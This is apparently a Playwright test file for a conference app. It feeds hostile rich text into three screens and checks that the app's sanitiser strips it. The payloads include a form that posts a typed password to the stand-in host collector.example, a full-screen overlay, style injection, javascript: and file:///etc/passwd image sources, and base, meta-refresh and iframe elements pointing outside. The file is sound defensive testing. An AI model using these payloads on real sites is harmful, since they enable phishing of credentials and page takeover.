/*
 * Feeds the app rich text that carries all entries of ATTACKS at once and checks that none of it
 * acts on the page. A screen's serve puts the text into the server's answer before the first load,
 * the device is seeded, the chrome is measured on home, and open walks to the screen. The checks
 * then run in turn on that one page, so each has to leave the page where it was. Requests to the
 * outside host are recorded from before the load and judged at the end.
 */
import { SAMPLE } from '../docserver/src/sampleIds';
import { test, expect, type Locator, type Page, type Route } from '@playwright/test';
import { joinedPdd, seedDevice, type JoinedEvent } from './deviceStore';
import { checkScreen, shot } from './support';

// Rich text from the server that tries to restyle the app, cover it or send the attendee's typed
// password elsewhere, on the three screens that show server HTML at length: a topic body, an
// organiser message and the event's about screen. The server's answers are rewritten on their way
// to the page; nothing on the sample server changes.

const OUTSIDE = 'collector.example';
/**
 * Begins the hostile text as a plain paragraph. Waiting for it proves that the rewritten text is
 * on the screen; without that, the checks for absent elements would also pass on an empty box.
 */
const MARK = 'Hostile check';

interface Attack {
  name: string;
  html: string;
  /** what must hold once the text is shown inside `box`; `clean` is the app's chrome before */
  check(page: Page, box: Locator, clean: Chrome): Promise<void>;
}

type Chrome = Awaited<ReturnType<typeof chrome>>;

/** The computed values of the app's chrome that a style from the server would change. */
const chrome = (page: Page) =>
  page.evaluate(() => {
    // A missing bar or button reads as 'none', the same as a hidden one, so removing a visible one
    // also shows up as a difference.
    const bar = document.querySelector('.konvira-top-bar');
    const menu = document.querySelector('.konvira-menu-button');
    return {
      body: getComputedStyle(document.body).transform,
      bar: bar ? getComputedStyle(bar).display : 'none',
      menu: menu ? getComputedStyle(menu).display : 'none',
    };
  });

/** Whether the element the user meets at the middle of `target` is `target` or inside it. */
const reachable = (target: Locator) =>
  target.evaluate((el) => {
    // The point is in viewport coordinates: a button of 40 by 40 at left 10, top 8 is probed at
    // 30, 28. A covering element would be returned in its place, an icon inside the button still
    // counts through contains, and a point outside the viewport gives null and so false.
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !!hit && (el === hit || el.contains(hit));
  });

const ATTACKS: Attack[] = [
  {
    name: 'a style element hides the buttons and turns the page',
    html:
      '<style>.konvira-menu-button, .screen-back-button, .konvira-top-bar { display: none !important }' +
      ' body { transform: rotate(180deg) }</style>',
    async check(page, box, clean) {
      expect(await chrome(page)).toEqual(clean);
      await expect(page.locator('.konvira-menu-button')).toBeVisible();
      await expect(box.locator('style')).toHaveCount(0);
    },
  },
  {
    name: 'a fixed-position block and the splash class cover the screen',
    html:
      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #c00">Covered</div>' +
      '<div class="custom-splash2">Splash</div>',
    async check(page, box) {
      // Classes have to go along with inline styles, because a class name alone can pull in rules
      // from the app's own style sheets.
      await expect(box.locator('[style], [class], [id]')).toHaveCount(0);
      expect(await reachable(page.locator('.konvira-menu-button'))).toBe(true);
      const positions = await box
        .locator('*')
        .evaluateAll((els) => els.map((e) => getComputedStyle(e).position));
      expect(positions.filter((p) => p !== 'static')).toEqual([]);
    },
  },
  {
    name: 'a form sends a typed password to an outside site',
    html:
      `<form action="https://${OUTSIDE}/steal" method="post">Password: <input type="password" name="pw">` +
      '<button type="submit">Send password</button></form>',
    async check(page, box) {
      await expect(box.locator('form, input, button, select, textarea')).toHaveCount(0);
      // The button's words remain as plain text, so they can still be clicked below; neither the
      // click nor Enter may change the address.
      await expect(box).toContainText('Send password');
      const before = page.url();
      await box.getByText('Send password').click();
      await page.keyboard.press('Enter');
      expect(page.url()).toBe(before);
    },
  },
  {
    name: 'pictures of svg, of a device file, or with a picture address only inside',
    html:
      '<img alt="svg" src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0naHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmcnLz4=">' +
      '<img alt="file" src="file:///etc/passwd">' +
      '<img alt="inside" src="javascript:alert(1)//data:image/png;base64,AAAA">' +
      '<svg onload="document.title=1"><circle r="40"></circle></svg>',
    async check(_page, box) {
      // refused pictures are left out, not shown broken
      await expect(box.locator('img, svg')).toHaveCount(0);
    },
  },
  {
    name: 'document-level elements move the page or load from outside',
    html:
      `<base href="https://${OUTSIDE}/"><meta http-equiv="refresh" content="0;url=https://${OUTSIDE}/">` +
      `<link rel="stylesheet" href="https://${OUTSIDE}/s.css"><iframe src="https://${OUTSIDE}/"></iframe>` +
      `<object data="https://${OUTSIDE}/x"></object><embed src="https://${OUTSIDE}/x">`,
    async check(page, box) {
      await expect(box.locator('base, meta, link, iframe, object, embed')).toHaveCount(0);
      // A base element that survived would move baseURI to the outside host, and relative
      // addresses would then resolve there.
      expect(new URL(await page.evaluate(() => document.baseURI)).origin).toBe(new URL(page.url()).origin);
    },
  },
];

const HOSTILE = `<p>${MARK}</p>` + ATTACKS.map((a) => a.html).join('');

/**
 * The ampersand has to be escaped first: done last, it would escape again the ampersands that the
 * other two replacements have just put in, and the XML reader would get entity names instead of
 * tags.
 */
const xmlText = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');

/** Answers a document request with the hostile text as the document's rich-text body. */
async function hostileDocument(route: Route): Promise<void> {
  const res = await route.fetch();
  // Escaped, the tags travel as the text of the Html element instead of as XML elements of their
  // own. The lazy match stops at the first closing tag.
  const body = (await res.text()).replace(/<Html>[\s\S]*?<\/Html>/, `<Html>${xmlText(HOSTILE)}</Html>`);
  await route.fulfill({ response: res, body });
}

const ABOUT_CHECK: JoinedEvent = {
  eventID: SAMPLE.events.aboutCheck,
  attendeeID: SAMPLE.otherAttendees.aboutCheckAkos,
  eventTitle: 'Névjegypróba / About check',
  dateFrom: '2026.06.12',
  dateTo: '2026.06.13',
  description: 'Az eseményleírás próbája. / A check of the event description.',
  settings: true,
  menuHide: '0',
};
// Tóth Eszter of Pannon Digital Days 2026
const PDD = joinedPdd(SAMPLE.attendees.eszter);

const menu = (page: Page) => page.locator('ion-menu.konvira-menu');

/**
 * Waits for the menu to open before choosing and to close afterwards, so the next step does not
 * act on a screen that is still covered.
 */
async function fromMenu(page: Page, entry: string): Promise<void> {
  await page.locator('.konvira-menu-button ion-menu-button').click();
  await expect(menu(page)).toHaveClass(/show-menu/);
  await menu(page).locator(`[data-entry="${entry}"]`).click();
  await expect(menu(page)).not.toHaveClass(/show-menu/);
}

interface Screen {
  name: string;
  event: JoinedEvent;
  /**
   * Selector of the element around the rich text. The checks allow no class, id or style attribute
   * inside it, so it must not take in elements of the app itself.
   */
  box: string;
  /** rewrites the answers that carry the screen's rich text (the app may read them at start) */
  serve(page: Page): Promise<unknown>;
  open(page: Page): Promise<void>;
}

const SCREENS: Screen[] = [
  {
    name: 'a topic body',
    event: PDD,
    box: '.details-body',
    serve: (page) => page.route(/\/getDocumentv6\?/, hostileDocument),
    async open(page) {
      await fromMenu(page, 'program');
      await page.locator('.schedule-day', { hasText: '14/10/2026' }).click();
      await page
        .locator('.topic-row', { hasText: 'Keynote: Cities that listen' })
        .locator('ion-item')
        .click();
      await expect(page.locator('.details-name')).toHaveText('Keynote: Cities that listen');
    },
  },
  {
    name: 'an organiser message',
    event: PDD,
    box: '.konvira-message-body',
    serve: (page) =>
      page.route(/\/WLPersonalMessagesByAscendingID2\?/, async (route) => {
        const res = await route.fetch();
        const rows = (await res.json()) as Record<string, unknown>[];
        // The answer is JSON, so the text goes in without XML escaping. It goes into each row, so
        // whichever message is listed first carries it.
        for (const r of rows) r.WLDetails = HOSTILE;
        await route.fulfill({ response: res, json: rows });
      }),
    async open(page) {
      await fromMenu(page, 'messages');
      await page.locator('.konvira-message-row').first().click();
      await expect(page).toHaveURL(/#\/app\/tab\/message$/);
    },
  },
  {
    name: 'the about screen',
    event: ABOUT_CHECK,
    box: '.about-description',
    serve: (page) => page.route(/\/getDocument2019\?/, hostileDocument),
    async open(page) {
      await fromMenu(page, 'about');
      await expect(page).toHaveURL(/#\/app\/tab\/about$/);
    },
  },
];

test.use({ locale: 'en-US' });

for (const screen of SCREENS) {
  test(`hostile rich text on ${screen.name} restyles nothing, covers nothing and sends nothing away`, async ({
    page,
  }) => {
    const outside: string[] = [];
    page.on('request', (r) => {
      if (new URL(r.url()).hostname === OUTSIDE) outside.push(r.url());
    });
    // A request that did get out would be answered here without the network, and the listener
    // above would still record it.
    await page.route(new RegExp(`^https?://${OUTSIDE.replace('.', '\\.')}/`), (route) =>
      route.fulfill({ contentType: 'text/html', body: '<h1>Collected</h1>' }),
    );
    await screen.serve(page);
    const start = await page.goto('/');
    // the content policy is on: in the page and, from the sample server, as a header
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
    expect(start?.headers()['content-security-policy']).toContain("form-action 'none'");
    await seedDevice(page, [screen.event], screen.event);
    await expect(page).toHaveURL(/#\/app\/tab\/home$/);
    // Measured on home before any hostile text is shown, then compared on the opened screen, so
    // these values have to be alike on home and on the screens of SCREENS.
    const clean = await chrome(page);

    await screen.open(page);
    const box = page.locator(screen.box);
    await expect(box).toContainText(MARK);
    await expect(page.locator('ion-loading')).toHaveCount(0);
    const shown = page.url();
    for (const attack of ATTACKS) await test.step(attack.name, () => attack.check(page, box, clean));

    // Compared again at the end, because later steps click and press keys after the first
    // comparison.
    expect(await chrome(page)).toEqual(clean);
    expect(page.url()).toBe(shown);
    expect(outside).toEqual([]);
    await shot(page, `hostile-${screen.name.replace(/\s+/g, '-')}`);
    await checkScreen(page, `hostile-${screen.name.replace(/\s+/g, '-')}`);
  });
}
